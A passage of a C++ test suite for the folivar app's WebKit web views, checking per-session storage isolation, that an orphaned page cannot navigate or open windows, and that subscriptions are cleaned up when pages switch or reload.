    auto first = openLoaded(WebPageHarness::view("VIEW-A", "*"));
    // The max-age makes the cookie a persistent one; a session cookie would be gone with the first
    // view anyway and would show nothing about separate storage.
    WebPageHarness::evaluate(page(*first), "localStorage.setItem('who', 'first account'); document.cookie = 'who=first; max-age=3600';");
    EXPECT_EQ(WebPageHarness::evaluate(page(*first), "return localStorage.getItem('who');"), boost::json::value("first account"));
    first.reset();

    auto otherSession = harness.newSession();
    // The same view name and the same app, so the session behind the bridge is the only thing that
    // differs between the two pages.
    auto second = openLoaded(WebPageHarness::view("VIEW-A", "*"), otherSession);
    // Null is what localStorage gives for a key that is not there, and the empty text means the
    // page sees no cookies.
    EXPECT_EQ(WebPageHarness::evaluate(page(*second), "return [localStorage.getItem('who'), document.cookie];"), parse(R"([null, ""])"));

    fs::path folder = harness.storeManager()->getDataDirectory() / "web";
    EXPECT_TRUE(fs::is_directory(folder));
    // Only the owner may enter the folder, as it holds the account's web data.
    EXPECT_EQ(modeOf(folder), 0700u);
    EXPECT_TRUE(fs::is_directory(harness.root() / "session-1" / "web"));
}

// A web view can outlive its controller for a moment (a reply under way still holds it): its
// page is unloaded then, and nothing it starts loads anywhere.
TEST_F(PageConfinement, APageLeftBehindLoadsNothing) {
    server.serve("/escaped.html", "<title>Escaped</title>", 200, {{"Content-Type", "text/html"}});
    auto web = openLoaded(WebPageHarness::view("VIEW-A", "*"));
    // This extra reference stands in for the reply that still holds the widget. Without it,
    // web.reset() could destroy the widget and the pointer would dangle.
    WebKitWebView* leftBehind = WEBKIT_WEB_VIEW(g_object_ref(page(*web)));
    web.reset();

    // Unloading happens through the main loop, so the blank page is waited for; the scripts that
    // follow then run in it and not in the app's page.
    EXPECT_TRUE(WebPageHarness::runUntil([&] { return webkit_web_view_get_uri(leftBehind) == std::string("about:blank"); }));
    std::string escape = "location.href = " + jsText(server.url("/escaped.html")) + ";";
    WebPageHarness::evaluate(leftBehind, escape);
    WebPageHarness::evaluate(leftBehind, "window.open(" + jsText(server.url("/escaped.html")) + ");");
    WebPageHarness::runFor(std::chrono::milliseconds(1000));
    // Neither the navigation nor the new window reached the server, even though the scripts
    // themselves could still be run.
    EXPECT_EQ(server.requestCount("/escaped.html"), 0);
    EXPECT_EQ(std::string(webkit_web_view_get_uri(leftBehind)), "about:blank");
    g_object_unref(leftBehind);
}

// A page's subscriptions go with it, and ids of different pages never meet.
TEST_F(PageConfinement, SubscriptionsGoWithTheirPage) {
    std::string store = harness.createStore("Main");
    auto subscriptionCount = [&] {
        auto manager = harness.bridge()->subscriptionManager();
        // The manager is passed as a parameter because parameters are kept in the coroutine's own
        // frame. A capture would live in the lambda object, a temporary that can be gone before
        // the coroutine has finished.
        return harness.onCore([](std::shared_ptr<SubscriptionManager> m) -> Task<std::size_t> {
            co_return m->activeSubscriptionIds().size();
        }(manager));
    };
    auto web = openLoaded(WebPageHarness::view("VIEW-0", "*"));
    // The page shown in round i is VIEW-(i-1). It makes i status calls and then two subscriptions,
    // so VIEW-0 spends one id first and VIEW-19 spends twenty. The switch at the end of the round
    // has to take both subscriptions away.
    for (int i = 1; i <= 20; ++i) {
        // Each page spends a different number of ids first, so no two pages share one.
        WebPageHarness::evaluate(page(*web), R"(
            for (let n = 0; n < )" + std::to_string(i) + R"(; n++) await folivar.sync.status();
            window.pushes = [];
            await folivar.subscribe([)" + jsText(store) + R"(], {}, (r) => window.pushes.push(r)).initialResults;
            await folivar.subscribe([)" + jsText(store) + R"(], {prefix: 'x'}, (r) => window.pushes.push(r)).initialResults;
        )");
        auto next = WebPageHarness::view("VIEW-" + std::to_string(i), "*");
        web->update(harness.bridge(), next, app / "index.html");
        // Every view in the loop has a name of its own, so its first load is the one waited for.
        ASSERT_TRUE(waitForLoaded(next.name, 1));
    }
    WebPageHarness::evaluate(page(*web), R"(
        window.pushes = [];
        await folivar.subscribe([)" + jsText(store) + R"(], {}, (r) => window.pushes.push(r)).initialResults;
    )");
    // The twenty pages before this one made forty subscriptions. One left means that they all went
    // and that the present page kept its own. Removal can lag behind the switch, so it is waited
    // for.
    EXPECT_TRUE(WebPageHarness::runUntil([&] { return subscriptionCount() == 1; }, std::chrono::seconds(3)));
    // If the wait above ran out, this prints the number that was actually left.
    EXPECT_EQ(subscriptionCount(), 1u);

    // A reload goes the same way.
    WebPageHarness::evaluate(page(*web), "location.reload();");
    // The switch at the end of the loop was this name's first load, so the reload is the second.
    ASSERT_TRUE(waitForLoaded("View VIEW-20", 2));
    // The reloaded document has not subscribed to anything, so the count must fall from one to
    // zero.
    EXPECT_TRUE(WebPageHarness::runUntil([&] { return subscriptionCount() == 0; }, std::chrono::seconds(3)));
    // The store can still be written after its subscribers are gone, and the new document gets its
    // answer.
    EXPECT_EQ(call(page(*web), "folivar.set(" + jsText(store) + ", 'x1', 1)"), parse(R"({"value":{"ok":true}})"));
}

}  // namespace
}  // namespace folivar::test
